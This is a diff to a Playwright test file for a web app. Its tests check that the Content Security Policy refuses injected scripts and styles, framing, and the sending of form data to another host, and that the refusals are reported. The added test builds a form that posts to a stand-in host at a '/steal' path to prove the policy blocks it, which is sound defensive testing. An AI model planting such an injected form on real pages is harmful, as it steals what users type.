@@ -7,15 +7,21 @@ import { expectHome, signIn } from './support/steps';
 interface Violation {
   directive: string;
   blocked: string;
+  /** The host's header policy (which names the report sink) or the page's own meta element. */
+  policy: 'header' | 'meta';
 }
 
 /** Every report of the policy, from before the app's first line on. */
 async function recordViolations(page: Page): Promise<() => Promise<Violation[]>> {
   await page.addInitScript(() => {
-    const seen: { directive: string; blocked: string }[] = [];
+    const seen: { directive: string; blocked: string; policy: string }[] = [];
     Object.defineProperty(window, '__violations', { value: seen });
     document.addEventListener('securitypolicyviolation', (event) =>
-      seen.push({ directive: event.effectiveDirective, blocked: event.blockedURI }),
+      seen.push({
+        directive: event.effectiveDirective,
+        blocked: event.blockedURI,
+        policy: event.originalPolicy.includes('report-uri') ? 'header' : 'meta',
+      }),
     );
   });
   return () => page.evaluate(() => (window as unknown as { __violations: Violation[] }).__violations);
@@ -57,16 +63,40 @@ test('an inline script added by page code does not run, while the app signs in a
     } catch {
       evaluated = false;
     }
+    // a form put into the page cannot send what is typed into it anywhere (sent into a frame of
+    // its own, so the page itself does not wait for a navigation that never comes)
+    const target = document.createElement('iframe');
+    target.name = 'elsewhere';
+    document.body.append(target);
+    const form = document.createElement('form');
+    form.action = 'https://elsewhere.example.nl/steal';
+    form.method = 'post';
+    form.target = 'elsewhere';
+    document.body.append(form);
+    form.requestSubmit();
     return { injected: flag.injected === true, evaluated };
   });
   expect(ran).toEqual({ injected: false, evaluated: false });
-  await expect.poll(violations).toHaveLength(4);
-  expect((await violations()).map((v) => v.directive).sort()).toEqual([
+  // frame-src: the frame may not go elsewhere either
+  const refused = [
+    'form-action',
+    'frame-src',
     'script-src',
     'script-src-attr',
     'script-src-elem',
     'style-src-elem',
-  ]);
+  ];
+  // the page's own policy and the host's header, which says the same, both refuse each
+  await expect.poll(violations).toHaveLength(2 * refused.length);
+  for (const policy of ['header', 'meta']) {
+    const directives = (await violations()).filter((v) => v.policy === policy).map((v) => v.directive);
+    expect(directives.sort(), policy).toEqual(refused);
+  }
+  // the header's refusals reach the back office's report sink
+  await expect
+    .poll(() => backoffice.log.cspReports.map((report) => report.directive).sort())
+    .toEqual(refused);
+  expect(backoffice.log.cspReports[0].documentUrl).toBe(page.url());
 
   // the app itself runs under the same policy: sign-in, the game connection, a question with its picture
   await signIn(page, DEMO.ownedCode);
@@ -83,5 +113,18 @@ test('an inline script added by page code does not run, while the app signs in a
   await page.getByRole('button', { name: answer.name, exact: true }).tap();
   await expect.poll(() => backoffice.log.answers.map((a) => a.answerId)).toEqual([answer.id]);
   // nothing of the app was refused
-  expect(await violations()).toHaveLength(4);
+  expect(await violations()).toHaveLength(2 * refused.length);
+  expect(backoffice.log.cspReports).toHaveLength(refused.length);
+});
+
+test('no other page can frame the app: the host says so, and the refusal is reported', async ({
+  page,
+  appUrl,
+  backoffice,
+}) => {
+  await page.setContent(`<iframe src="${appUrl}" title="app"></iframe>`);
+  await expect
+    .poll(() => backoffice.log.cspReports.map((report) => report.directive))
+    .toEqual(['frame-ancestors']);
+  await expect(page.frameLocator('iframe').getByRole('textbox')).toHaveCount(0);
 });
